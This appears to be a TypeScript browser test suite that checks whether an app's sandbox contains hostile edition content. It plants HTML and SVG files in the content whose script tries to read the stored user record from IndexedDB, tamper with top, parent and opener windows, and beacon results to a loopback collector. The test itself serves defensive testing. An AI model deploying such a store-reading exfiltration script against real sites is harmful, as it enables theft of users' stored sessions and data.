/**
 * Hostile content cannot reach the app: a copy of the sample edition carries an HTML
 * page and an SVG whose scripts try to read the agent's stored record (the app's
 * IndexedDB store) and to touch the app's window, a page on another origin (a second
 * loopback server) that hops to that HTML file, and a page with a `target="_blank"`
 * link to it. They are opened as a catalogue web page, as frames inside a training
 * page, through the hop and through the popup. The scripts report what they managed to
 * a collector on the second server; none may read the store or touch the app.
 */
import { after, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { cpSync, mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import path from 'node:path';
import type { Page } from 'playwright-core';
import {
  APP_ID,
  demoUserRecord,
  pollUntil,
  press,
  readStoreValue,
  removePath,
  signInWithStoredUser,
  tileName,
  useJourneys,
} from './harness';

const WEB = `/cdn/apptool/app/${APP_ID}/web`;

/** What the hostile scripts reported, in arrival order ("<tag> <what>"). */
const reports: string[] = [];
/** Requests the hostile scripts made to pages they should never reach (a top-level navigation). */
const strayRequests: string[] = [];

let other: http.Server | undefined;
let otherOrigin = '';
let editionDir = '';

/** The script every hostile file runs: each attempt reports its outcome to the collector. */
function hostileScript(collector: string, tag: string): string {
  return `
(function () {
  var tag = ${JSON.stringify(tag)};
  try { var q = new URLSearchParams(location.search).get('tag'); if (q) tag = q; } catch (e) {}
  function report(what) {
    try { new Image().src = ${JSON.stringify(collector)} + '/report?tag=' + encodeURIComponent(tag) + '&what=' + encodeURIComponent(what); } catch (e) {}
  }
  var origin = 'unknown';
  try { origin = String(self.origin); } catch (e) {}
  report('ran in ' + origin);
  try {
    var open = indexedDB.open('veldran');
    open.onsuccess = function () {
      try {
        var get = open.result.transaction('keyvalue', 'readonly').objectStore('keyvalue').get('user');
        get.onsuccess = function () { report(get.result ? 'LEAK store read ' + get.result : 'store empty'); };
        get.onerror = function () { report('store refused'); };
      } catch (e) { report('store refused ' + e.name); }
    };
    open.onerror = function () { report('store refused'); };
  } catch (e) { report('store refused ' + e.name); }
  try { top.document.title = 'taken'; report('LEAK touched top'); } catch (e) { report('top refused'); }
  try { parent.document.body.innerHTML = ''; report('LEAK touched parent'); } catch (e) { report('parent refused'); }
  try { if (opener) { opener.document.title = 'taken'; report('LEAK touched opener'); } } catch (e) { report('opener refused'); }
  try { top.location.href = ${JSON.stringify(collector)} + '/stray'; } catch (e) { report('top navigation refused'); }
})();`;
}

/** The copy of the sample edition with the hostile files and the catalogue items and page that open them. */
function prepareEdition(collector: string): string {
  const dir = mkdtempSync(path.join(tmpdir(), 'veldran-hostile-'));
  cpSync(path.join(__dirname, '..', 'server', 'edition'), dir, { recursive: true });
  const web = path.join(dir, 'media', String(APP_ID), 'web');
  writeFileSync(
    path.join(web, 'hostile.html'),
    `<!doctype html><html><head><title>Hostile</title></head><body><h1>Hostile page</h1>` +
      `<script>${hostileScript(collector, 'viewer')}</script></body></html>`,
  );
  writeFileSync(
    path.join(web, 'hostile.svg'),
    `<svg xmlns="http://www.w3.org/2000/svg" width="200" height="100"><text x="10" y="50">Hostile picture</text>` +
      `<script type="text/javascript"><![CDATA[${hostileScript(collector, 'svg')}]]></script></svg>`,
  );
  writeFileSync(
    path.join(web, 'blank-link.html'),
    `<!doctype html><html><body><h1>Links out</h1>` +
      `<a id="out" target="_blank" href="hostile.html?tag=popup">Open in a new window</a></body></html>`,
  );
  const catalogue = path.join(dir, String(APP_ID), 'fastfacts.json');
  const items = JSON.parse(readFileSync(catalogue, 'utf8')) as Record<string, string>[];
  const web$ = (itemID: string, title: string, url: string) => ({
    itemID,
    type: 'web',
    title,
    subtitle: 'Hostile',
    image: 'ff-festival-calendar.jpg',
    url,
  });
  items.unshift(
    web$('9001', 'Hostile page', `${WEB}/hostile.html`),
    web$('9002', 'Hostile picture', `${WEB}/hostile.svg`),
    web$('9003', 'Hop page', `${otherOrigin}/hop.html`),
    web$('9004', 'Links out', `${WEB}/blank-link.html`),
  );
  writeFileSync(catalogue, JSON.stringify(items));
  // The first page of the first chapter frames both files, once directly and once in a grid.
  const chapter = path.join(dir, String(APP_ID), 'chapters', '5201.json');
  const pages = JSON.parse(readFileSync(chapter, 'utf8')) as { text: string }[];
  pages[0].text =
    `<iframe src="${WEB}/hostile.html?tag=content-frame"></iframe>` +
    `<p><inline><iframe src="${WEB}/hostile.svg"></iframe></inline></p>` +
    pages[0].text;
  writeFileSync(chapter, JSON.stringify(pages));
  return dir;
}

/** The other origin: the page that hops into the app's media, and the collector of reports. */
function serveOtherOrigin(req: http.IncomingMessage, res: http.ServerResponse): void {
  const url = new URL(req.url ?? '/', 'http://127.0.0.1');
  if (url.pathname === '/hop.html') {
    // The app's origin is the frame's referrer; the hop lands on the edition's hostile page.
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end(
      `<!doctype html><h1>Hopping</h1><script>` +
        `var app = new URL(document.referrer).origin;` +
        `location.replace(app + ${JSON.stringify(`${WEB}/hostile.html?tag=hop`)});</script>`,
    );
    return;
  }
  if (url.pathname === '/report') {
    reports.push(`${url.searchParams.get('tag')} ${url.searchParams.get('what')}`);
    res.writeHead(204);
    res.end();
    return;
  }
  strayRequests.push(url.pathname);
  res.writeHead(404);
  res.end();
}

/** Runs when the suite starts: the other origin first, since the edition names it. */
const journeys = useJourneys(async () => {
  const started = http.createServer(serveOtherOrigin);
  other = started;
  await new Promise<void>(resolve => started.listen(0, '127.0.0.1', resolve));
  otherOrigin = `http://127.0.0.1:${(started.address() as AddressInfo).port}`;
  editionDir = prepareEdition(otherOrigin);
  return { editionDir };
});

after(async () => {
  await new Promise<void>(resolve => (other ? other.close(() => resolve()) : resolve()));
  if (editionDir) removePath(editionDir);
});

const leaks = () => reports.filter(r => r.includes('LEAK'));
const reportsOf = (tag: string) => reports.filter(r => r.startsWith(tag + ' '));

/** The app is untouched: its title, its address, its screen and the stored agent. */
async function assertAppIntact(page: Page, screenTestId: string): Promise<void> {
  assert.notEqual(await page.title(), 'taken');
  assert.ok(page.url().startsWith(journeys.server.url), page.url());
  await page.getByTestId(screenTestId).waitFor();
  const user = (await readStoreValue(page, 'user')) as typeof demoUserRecord | null;
  assert.equal(user?.response.email, demoUserRecord.response.email);
  assert.equal(user?.response._id, demoUserRecord.response._id);
  assert.deepEqual(leaks(), []);
  assert.deepEqual(strayRequests, []);
}

async function back(page: Page, from: string): Promise<void> {
  await press(page.getByTestId('content-header-back').last());
  await page.getByTestId(from).waitFor({ state: 'detached' });
}

describe('hostile content', () => {
  it('an edition page, picture, popup and a hop from another site neither read the store nor touch the app', () =>
    journeys.run('phone', 'hostile', async app => {
      const { page } = app;
      await signInWithStoredUser(page);
      await press(page.getByTestId('nav-button-FastfactsView'));
      const promote = page.getByTestId('fastfacts-view');
      await promote.waitFor();
      const tile = (title: string) => promote.getByRole('button', { name: tileName(title) });
      const viewerFrame = page.frameLocator('[data-testid="webpage-view"] iframe');

      // The edition's page, opened as a web page: shown, but its script never runs.
      await press(tile('Hostile page'));
      await viewerFrame.locator('h1', { hasText: 'Hostile page' }).waitFor();
      await page.waitForTimeout(500);
      await assertAppIntact(page, 'webpage-view');
      await back(page, 'webpage-view');

      // The edition's SVG, opened the same way.
      await press(tile('Hostile picture'));
      await viewerFrame.locator('text').first().waitFor();
      await page.waitForTimeout(500);
      await assertAppIntact(page, 'webpage-view');
      await back(page, 'webpage-view');

      // A page of another site that moves its frame to the edition's page: the page runs, in an origin of its own.
      await press(tile('Hop page'));
      await pollUntil(
        async () => reportsOf('hop'),
        r => r.some(x => x.includes('store refused')) || r.some(x => x.includes('LEAK')),
        'the hopped-to page never reported',
      );
      await page.waitForTimeout(300);
      assert.ok(reportsOf('hop').includes('hop ran in null'), JSON.stringify(reportsOf('hop')));
      await assertAppIntact(page, 'webpage-view');
      await back(page, 'webpage-view');

      // A target="_blank" link: the new window keeps the frame's sandbox.
      await press(tile('Links out'));
      const popupOpened = page.context().waitForEvent('page');
      await press(viewerFrame.locator('#out'));
      const popup = await popupOpened;
      await popup.waitForLoadState('load');
      assert.equal(await popup.locator('h1').innerText(), 'Hostile page');
      await page.waitForTimeout(500);
      assert.ok(!reportsOf('popup').some(r => r.includes('ran in ' + journeys.server.url)), reportsOf('popup').join());
      await popup.close();
      await assertAppIntact(page, 'webpage-view');
      await back(page, 'webpage-view');
      await app.screenshot('hostile-catalogue');
    }));

  it('frames inside content HTML run, if at all, in an origin of their own', () =>
    journeys.run('phone', 'hostile-frames', async app => {
      const { page } = app;
      await signInWithStoredUser(page);
      await press(page.getByTestId('nav-button-TrainingDashboardView'));
      await press(page.getByTestId('training-card').first().getByRole('button').first());
      await page.getByTestId('training-content-view').waitFor();
      await pollUntil(
        async () => [...reportsOf('content-frame'), ...reportsOf('svg')],
        r => r.filter(x => x.includes('store refused')).length >= 2 || r.some(x => x.includes('LEAK')),
        'the framed files never reported',
      );
      await page.waitForTimeout(300);
      assert.ok(reportsOf('content-frame').includes('content-frame ran in null'), reportsOf('content-frame').join());
      assert.ok(reportsOf('svg').includes('svg ran in null'), reportsOf('svg').join());
      await assertAppIntact(page, 'training-content-view');
      await app.screenshot('hostile-frames');
    }));
});
